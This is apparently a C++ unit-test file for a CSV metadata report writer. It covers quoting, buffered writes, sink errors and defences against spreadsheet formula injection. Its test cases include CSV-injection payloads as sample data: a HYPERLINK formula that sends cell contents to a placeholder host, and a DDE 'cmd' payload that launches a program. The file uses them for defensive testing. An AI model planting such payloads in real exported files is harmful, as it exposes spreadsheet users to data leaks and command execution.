/*
 * Checks the CSV report of file metadata down to its exact bytes, including quoting, formula
 * protection, block-wise writing and errors from the sink. Records built by hand go through
 * WriteMetadataCsv into a sink that keeps the text and the size of each write, and the result is
 * compared with literal rows. The last test scans real fixtures, writes a file and lets Python's
 * csv module read it back, comparing the fields with rows built from the same records. Those
 * expected rows apply the formula rule but not the quoting, which a CSV reader undoes.
 */
#include "report/csv_report.hpp"

#include <gtest/gtest.h>

#include <memory>
#include <nlohmann/json.hpp>
#include <regex>
#include <string>
#include <vector>

#include "base/atomic_file.hpp"
#include "scanner/scan.hpp"
#include "support/limits.hpp"
#include "support/test_support.hpp"

namespace nimbrel::report {
namespace {

using namespace nimbrel::testing;
using model::FileEntry;
using model::FileEntryPtr;
using model::MetadataEntry;

// Nine columns, so every row has eight separators outside quotes. Expected texts in the tests
// begin with this line.
const std::string kHeader = "File,Status,Group,Tag,Category,Sensitive,Value,Inspection error,Cleaning error\n";

// Takes its argument by value, so a test can share a record and then go on changing its own copy,
// as is done with failed and photo.
FileEntryPtr share(FileEntry e) { return std::make_shared<const FileEntry>(std::move(e)); }

FileEntry tagged(std::string path, std::vector<MetadataEntry> entries) {
    FileEntry e{.Id = "f1", .Path = std::move(path), .Status = model::file_status::kMetadataFound};
    e.Metadata = std::move(entries);
    return e;
}

// Only the value varies. The other fields contain nothing that needs quotes or an apostrophe, so
// any such mark in the row comes from the value.
MetadataEntry entry(std::string value) {
    return {.Group = "XMP-dc",
            .Tag = "Description",
            .Label = "Description",
            .Value = std::move(value),
            .Category = "comments",
            .Sensitive = true,
            .Removable = true};
}

// Everything the writer hands to the sink, and how it was cut into writes.
struct Recorded {
    std::string text;
    // The size of each call to the sink, in order; their sum is the length of text.
    std::vector<size_t> writes;
    Status status;
};

Recorded writeCsv(const std::vector<FileEntryPtr>& files) {
    Recorded r;
    r.status = WriteMetadataCsv(files, [&](std::string_view bytes) -> Status {
        // The bytes are copied at once, because a string_view does not own them and the writer may
        // reuse its buffer after the call.
        r.text.append(bytes);
        r.writes.push_back(bytes.size());
        return {};
    });
    return r;
}

// Works on unsigned char, so bytes from 0x80 up give valid indexes into the digits.
std::string hex(std::string_view bytes) {
    static const char* digits = "0123456789abcdef";
    std::string out;
    for (unsigned char c : bytes) {
        out += digits[c >> 4];
        out += digits[c & 0xF];
    }
    return out;
}

std::string readBackScript() { return Fixture("../report/read_back.py"); }

// The rows that Python's csv module reads from the file, each field as hex.
nlohmann::json pythonRows(const std::string& path) {
    // The script sends the fields as hex because some are not valid UTF-8, such as the value with
    // \xff\xfe, and could not stand in JSON as they are.
    const std::string out = Capture("python3 " + ShellQuote(readBackScript()) + " csv " + ShellQuote(path));
    return nlohmann::json::parse(out);
}

// A field as a spreadsheet should show it: one that would start a formula
// carries a leading apostrophe, unless it is a plain decimal number.
std::string asText(const std::string& field) {
    // An optional minus, digits, and a fraction with digits on both sides of the point; no plus
    // sign and no exponent. So -1.5 stays as it is, while -1e5, -.5 and +1 get the apostrophe.
    static const std::regex number("-?[0-9]+(\\.[0-9]+)?");
    if (field.empty() || std::string_view("=+-@\t\r").find(field[0]) == std::string_view::npos) return field;
    // Of the characters listed above only the minus can begin a number, so fields starting with
    // any of the others always get the apostrophe.
    return std::regex_match(field, number) ? field : "'" + field;
}

// Applies the formula rule to every column, not just the value. Quotes do not appear here, since
// Python's reader has already removed them on the other side.
nlohmann::json hexRow(const std::vector<std::string>& fields) {
    auto row = nlohmann::json::array();
    for (const auto& f : fields) row.push_back(hex(asText(f)));
    return row;
}

// The rows the report promises for these records, built from the records.
nlohmann::json expectedRows(const std::vector<FileEntryPtr>& files) {
    auto rows = nlohmann::json::array();
    rows.push_back(hexRow(
        {"File", "Status", "Group", "Tag", "Category", "Sensitive", "Value", "Inspection error", "Cleaning error"}));
    for (const auto& f : files) {
        // True both for an absent list and for an empty one. It must come before the loop below,
        // which dereferences Metadata. Such a file still gets one row, with the five tag columns
        // empty.
        if (f->MetadataCount() == 0) {
            rows.push_back(hexRow({f->Path, f->Status, "", "", "", "", "", f->Error, f->CleanError}));
            continue;
        }
        // The file's path, status and both errors are repeated on each of its rows.
        for (const auto& m : *f->Metadata)
            rows.push_back(hexRow({f->Path, f->Status, m.Group, m.Tag, m.Category, m.Sensitive ? "true" : "false",
                                   m.Value, f->Error, f->CleanError}));
    }
    return rows;
}

TEST(CsvReport, EmptyQueueIsTheHeaderLineAlone) {
    const auto r = writeCsv({});
    ASSERT_TRUE(r.status) << r.status.message();
    EXPECT_EQ(r.text, kHeader);
}

TEST(CsvReport, OneRowPerTagOrOnePerFileWithoutTags) {
    FileEntry failed{.Id = "f1",
                     .Path = "/in/bad.jpg",
                     .Status = model::file_status::kError,
                     .Error = "exiftool exited with code 1"};
    FileEntry unsupported{.Id = "f2", .Path = "/in/notes.txt", .Size = 35, .Status = model::file_status::kUnsupported};
    // An empty list counts as no tags, like an absent one.
    FileEntry clean{.Id = "f3", .Path = "/in/clean.docx", .Status = model::file_status::kClean};
    clean.Metadata = std::vector<MetadataEntry>{};
    // A clean that failed without a new inspection: the old rows carry its error.
    FileEntry cleanFailed = tagged("/in/photo.jpg", {{"GPS", "GPSLatitude", "GPS Latitude", "48", "gps", true, true},
                                                     {"PNG", "BitDepth", "Bit Depth", "8", "other", false, false}});
    // tagged() has already set a status, so it is overwritten here.
    cleanFailed.Status = model::file_status::kSensitiveMetadataFound;
    cleanFailed.CleanError = "cancelled";
    // Same file and inspection error as failed, with a cleaning error added, to show that the two
    // last columns are filled independently of each other.
    FileEntry both = failed;
    both.CleanError = "backup failed";

    const auto r = writeCsv({share(failed), share(unsupported), share(clean), share(cleanFailed), share(both)});
    ASSERT_TRUE(r.status) << r.status.message();
    // A row without tags has six commas between the status and the inspection error, for the five
    // empty tag columns. The tag's label and the file's size appear nowhere in the report.
    EXPECT_EQ(r.text, kHeader +
                          "/in/bad.jpg,error,,,,,,exiftool exited with code 1,\n"
                          "/in/notes.txt,unsupported,,,,,,,\n"
                          "/in/clean.docx,clean,,,,,,,\n"
                          "/in/photo.jpg,sensitive_metadata_found,GPS,GPSLatitude,gps,true,48,,cancelled\n"
                          "/in/photo.jpg,sensitive_metadata_found,PNG,BitDepth,other,false,8,,cancelled\n"
                          "/in/bad.jpg,error,,,,,,exiftool exited with code 1,backup failed\n");
}

// Quotes are expected around a field that contains a comma, a quote or a line break, that begins
// with white space, or that is exactly \. and nothing more. Inner quotes are doubled, so say "hi"
// becomes "say ""hi""". White space is judged by decoded character: C2 A0 is a no-break space and
// counts, a lone A0 byte is invalid and does not. Invalid bytes pass through unchanged.
TEST(CsvReport, QuotesOnlyTheFieldsThatNeedIt) {
    struct Case {
        std::string value, field;
    } cases[] = {
        {"plain value", "plain value"},
        {"", ""},
        {"a,b", "\"a,b\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"\"", "\"\"\"\""},
        {"two\nlines", "\"two\nlines\""},
        {"cr\ronly", "\"cr\ronly\""},
        {"crlf\r\nend", "\"crlf\r\nend\""},
        {" leading space", "\" leading space\""},
        // Written as text (see below): the apostrophe comes first, so no quotes.
        {"\tleading tab", "'\tleading tab"},
        {"\vvertical tab", "\"\vvertical tab\""},
        {"\fform feed", "\"\fform feed\""},
        {"\xc2\xa0no-break space", "\"\xc2\xa0no-break space\""},
        {"\xc2\x85next line", "\"\xc2\x85next line\""},
        {"\xe3\x80\x80ideographic space", "\"\xe3\x80\x80ideographic space\""},
        {"\xe2\x80\xa8line separator", "\"\xe2\x80\xa8line separator\""},
        // Zero width space is not white space; only the first character counts.
        {"\xe2\x80\x8bzero width", "\xe2\x80\x8bzero width"},
        {"trailing space ", "trailing space "},
        {"inner  space\t", "inner  space\t"},
        {"\\.", "\"\\.\""},
        {"\\.x", "\\.x"},
        {"x\\.", "x\\."},
        {"\\", "\\"},
        {"<>&", "<>&"},
        {"caf\xc3\xa9", "caf\xc3\xa9"},
        {"bad \xff\xfe bytes", "bad \xff\xfe bytes"},
        {"\xa0 invalid lead byte", "\xa0 invalid lead byte"},
    };
    // Each value gets a report of its own, so one literal row covers the whole output. Failures
    // print the value in hex because many contain control characters.
    for (const auto& c : cases) {
        const auto r = writeCsv({share(tagged("/p", {entry(c.value)}))});
        ASSERT_TRUE(r.status) << r.status.message();
        EXPECT_EQ(r.text, kHeader + "/p,metadata_found,XMP-dc,Description,comments,true," + c.field + ",,\n")
            << hex(c.value);
    }

    // The same rules hold in every column, not only for values.
    FileEntry odd{.Id = "f1", .Path = " /lead, \"q\"", .Status = "error", .Error = "line\nbreak", .CleanError = "\\."};
    const auto r = writeCsv({share(odd)});
    EXPECT_EQ(r.text, kHeader + "\" /lead, \"\"q\"\"\",error,,,,,,\"line\nbreak\",\"\\.\"\n");
}

// The apostrophe goes in before the need for quotes is judged. A leading tab therefore no longer
// counts as leading white space and '\t=x stays unquoted, while '\r=x is quoted for the carriage
// return inside it. In " =x" the first character is a space, so the field is quoted but gets no
// apostrophe.
TEST(CsvReport, FieldsASpreadsheetWouldRunAsFormulasAreWrittenAsText) {
    struct Case {
        std::string value, field;
    } cases[] = {
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"open\")",
         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\""},
        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"=1+1", "'=1+1"},
        {"=", "'="},
        {"-", "'-"},
        {"+1", "'+1"},
        {"-1e5", "'-1e5"},
        {"-1.", "'-1."},
        {"-.5", "'-.5"},
        {"-1.5.2", "'-1.5.2"},
        {"-1 m", "'-1 m"},
        {"--1", "'--1"},
        {"-0x1F", "'-0x1F"},
        {"\t=x", "'\t=x"},
        {"\r=x", "\"'\r=x\""},
        {"=a,b\n", "\"'=a,b\n\""},
        // Plain decimal numbers stay numbers.
        {"-1", "-1"},
        {"-1.5", "-1.5"},
        {"-0", "-0"},
        {"-120.25", "-120.25"},
        {"42", "42"},
        // Only the first character counts.
        {"a=b", "a=b"},
        {" =x", "\" =x\""},
        {"'=x", "'=x"},
    };
    for (const auto& c : cases) {
        const auto r = writeCsv({share(tagged("/p", {entry(c.value)}))});
        ASSERT_TRUE(r.status) << r.status.message();
        EXPECT_EQ(r.text, kHeader + "/p,metadata_found,XMP-dc,Description,comments,true," + c.field + ",,\n")
            << hex(c.value);
    }

    // Every column, not only values: names, tags and errors come from files too.
    FileEntry named{.Id = "f1", .Path = "=cmd.jpg", .Status = "error", .Error = "@x", .CleanError = "-2"};
    // The number exception holds in the error columns too: @x gets an apostrophe, -2 does not.
    EXPECT_EQ(writeCsv({share(named)}).text, kHeader + "'=cmd.jpg,error,,,,,,'@x,-2\n");
    // Sensitive is not set here and comes out as false.
    MetadataEntry tag{.Group = "+G", .Tag = "-T", .Label = "", .Value = "v", .Category = "=c"};
    EXPECT_EQ(writeCsv({share(tagged("/p", {tag}))}).text, kHeader + "/p,metadata_found,'+G,'-T,'=c,false,v,,\n");
}

// The writer collects its output in blocks of 4096 bytes, and only the last write may be shorter.
// The expected text is built next to the entries, so it also shows that no byte is lost or
// repeated where a block ends.
TEST(CsvReport, WritesWholeBufferBlocksAndFlushesOnce) {
    std::vector<MetadataEntry> entries;
    std::string expected = kHeader;
    for (int i = 0; i < 400; ++i) {
        const std::string value = "value " + std::to_string(i);
        entries.push_back({"G", "T" + std::to_string(i), "", value, "other", false, false});
        expected += "/p,metadata_found,G,T" + std::to_string(i) + ",other,false," + value + ",,\n";
    }
    // A field longer than the buffer still goes out in blocks.
    const std::string huge(10000, 'x');
    entries.push_back({"G", "Huge", "", huge, "other", false, false});
    expected += "/p,metadata_found,G,Huge,other,false," + huge + ",,\n";

    const auto r = writeCsv({share(tagged("/p", entries))});
    ASSERT_TRUE(r.status) << r.status.message();
    EXPECT_EQ(r.text, expected);
    // Rounds up: 10000 bytes would need (10000 + 4095) / 4096 = 3 writes. A length that is an
    // exact multiple allows no extra empty write at the end.
    ASSERT_EQ(r.writes.size(), (expected.size() + 4095) / 4096);
    // Written as i + 1 < size so that nothing is subtracted from an unsigned size, which would
    // wrap round for an empty list.
    for (size_t i = 0; i + 1 < r.writes.size(); ++i) EXPECT_EQ(r.writes[i], 4096u) << "write " << i;
    EXPECT_EQ(r.writes.back(), expected.size() - 4096 * (r.writes.size() - 1));
}

TEST(CsvReport, ReturnsTheFirstSinkErrorAndStopsWriting) {
    // A row takes 86 bytes, so 300 of them and the 79-byte header come to 25879 bytes, or seven
    // writes. The third is thus neither the first nor the last.
    std::vector<MetadataEntry> entries(300, entry("some value that fills the buffer"));
    const auto big = share(tagged("/p", entries));
    struct Case {
        std::vector<FileEntryPtr> files;
        int failAt;  // the sink call that fails, from 1
    } cases[] = {
        {{}, 1},     // the only write is the final flush
        {{big}, 1},  // the first full block
        {{big}, 3},  // part-way through
    };
    for (const auto& c : cases) {
        int calls = 0;
        const Status st = WriteMetadataCsv(c.files, [&](std::string_view) -> Status {
            if (++calls == c.failAt) return MakeError("write /out/report.csv: no space left on device");
            // A different message for any later call, so that an error overwriting the first one
            // shows up in the comparison. The count of calls then shows that the sink was not
            // called again.
            if (calls > c.failAt) return MakeError("written after the error");
            return {};
        });
        ASSERT_FALSE(st) << "failAt " << c.failAt;
        EXPECT_EQ(st.message(), "write /out/report.csv: no space left on device");
        EXPECT_EQ(calls, c.failAt);
    }
}

TEST(CsvReport, DiskFullPartWayIsReported) {
    TempDir dir;
    const std::string path = dir / "report.csv";
    // About 192000 bytes of rows against a limit of 10000, so the failure comes after some blocks
    // have already been written.
    std::vector<MetadataEntry> entries(2000, entry("a value long enough to pass the limit soon"));
    Status st;
    {
        FileSizeLimit limit(10000);
        st = WriteFileAtomically(
            path, 0666, [&](const ByteSink& sink) { return WriteMetadataCsv({share(tagged("/p", entries))}, sink); });
    }
    ASSERT_FALSE(st);
    // The system's text for exceeding a file size limit, passed on with the target path in front.
    EXPECT_EQ(st.message(), "write " + path + ": File too large");
}

scanner::Engine realEngine() { return scanner::Engine{exiftool::Runner{ExifToolPath()}}; }

// Runs the real exiftool over fixtures that cover the different statuses, then adds records that
// are hard to quote, and compares everything with what Python reads back from the file.
TEST(CsvReport, PythonReadsBackRealInspections) {
    TempDir dir;
    const auto engine = realEngine();
    std::vector<FileEntryPtr> files;
    int counter = 0;
    // Adds the scanned record to the report and also returns it, so the caller can check its
    // status. The order of the calls is the order of the rows.
    auto scan = [&](const std::string& fixture, const std::string& name) {
        const auto path = CopyFixture(fixture, dir, name);
        auto e = engine.Scan(Context::Background(), "f" + std::to_string(++counter), path);
        files.push_back(share(e));
        return e;
    };
    // The comma and the quotes in the name make the path column need quoting on every row of this
    // file.
    const auto photo = scan("photo.jpg", "holiday, \"best\" photo.jpg");
    ASSERT_EQ(photo.Status, model::file_status::kSensitiveMetadataFound);
    ASSERT_GT(photo.MetadataCount(), 50);
    scan("doc.docx", "doc.docx");
    ASSERT_EQ(scan("clean.docx", "clean.docx").Status, model::file_status::kClean);
    ASSERT_EQ(scan("other-only.png", "other-only.png").Status, model::file_status::kMetadataFound);
    ASSERT_EQ(scan("notes.txt", "notes.txt").Status, model::file_status::kUnsupported);
    ASSERT_EQ(scan("corrupt.jpg", "corrupt.jpg").Status, model::file_status::kError);

    // A clean of the photo that failed: every one of its rows carries the error.
    FileEntry failedClean = photo;
    // A copy of the photo's record with the same path; only the cleaning error tells its rows from
    // the original's, which the count at the end relies on.
    failedClean.CleanError = "exiftool exited with code 1: Error: Not a valid JPEG";
    files.push_back(share(failedClean));

    // Values that readers get wrong when the quoting is off.
    files.push_back(share(tagged(" /lead/space.png", {entry("a,b"),
                                                      entry("say \"hi\""),
                                                      entry("two\nlines"),
                                                      entry("cr\ronly\r"),
                                                      entry("crlf\r\n"),
                                                      entry(" lead"),
                                                      entry("\tlead"),
                                                      entry("\xc2\xa0lead"),
                                                      entry("trail "),
                                                      entry("\\."),
                                                      entry("<>&"),
                                                      entry("bad \xff\xfe"),
                                                      entry(""),
                                                      entry("\""),
                                                      entry("=HYPERLINK(\"http://x.example\",\"open\")"),
                                                      entry("+cmd|' /C calc'!A0"),
                                                      entry("@SUM(A1:A9)"),
                                                      entry("-1"),
                                                      entry("-1.5"),
                                                      entry("-1e5"),
                                                      entry("\t=x"),
                                                      entry("\r=x"),
                                                      entry("=a,b\r\n")})));
    FileEntry formulaName{.Id = "f9", .Path = "=1+1.jpg", .Status = model::file_status::kError, .Error = "-x"};
    files.push_back(share(formulaName));

    const std::string path = dir / "report.csv";
    Status st = WriteFileAtomically(path, 0666, [&](const ByteSink& sink) { return WriteMetadataCsv(files, sink); });
    ASSERT_TRUE(st) << st.message();

    const std::string bytes = ReadFile(path);
    EXPECT_EQ(bytes.rfind(kHeader, 0), 0u) << "no byte-order mark, header first";
    EXPECT_EQ(bytes.back(), '\n');

    const auto read = pythonRows(path);
    const auto expected = expectedRows(files);
    // Fatal on a mismatch, since the loop below indexes both lists by the same i.
    ASSERT_EQ(read.size(), expected.size());
    for (size_t i = 0; i < expected.size(); ++i) EXPECT_EQ(read[i], expected[i]) << "row " << i;

    // Spot checks that the expectation itself is what it should be.
    size_t photoRows = 0, failedRows = 0;
    for (const auto& row : read) {
        // Column 0 is the path and column 8 the cleaning error. Both records of the photo pass
        // this test, and the error then sorts each row to its record.
        if (row[0] != hex(photo.Path)) continue;
        if (row[8] == hex(failedClean.CleanError))
            ++failedRows;
        else
            ++photoRows;
    }
    // One row per tag for each of the two records, counted without help from expectedRows.
    EXPECT_EQ(photoRows, static_cast<size_t>(photo.MetadataCount()));
    EXPECT_EQ(failedRows, static_cast<size_t>(photo.MetadataCount()));
    const auto corruptRow =
        hexRow({dir / "corrupt.jpg", "error", "", "", "", "", "",
                "The file is damaged or is not the type its name says (ExifTool: File format error).", ""});
    // Searched for anywhere in the rows, because its position depends on how many tags exiftool
    // reports for the files before it.
    EXPECT_NE(std::find(read.begin(), read.end(), corruptRow), read.end());
}

}  // namespace
}  // namespace nimbrel::report
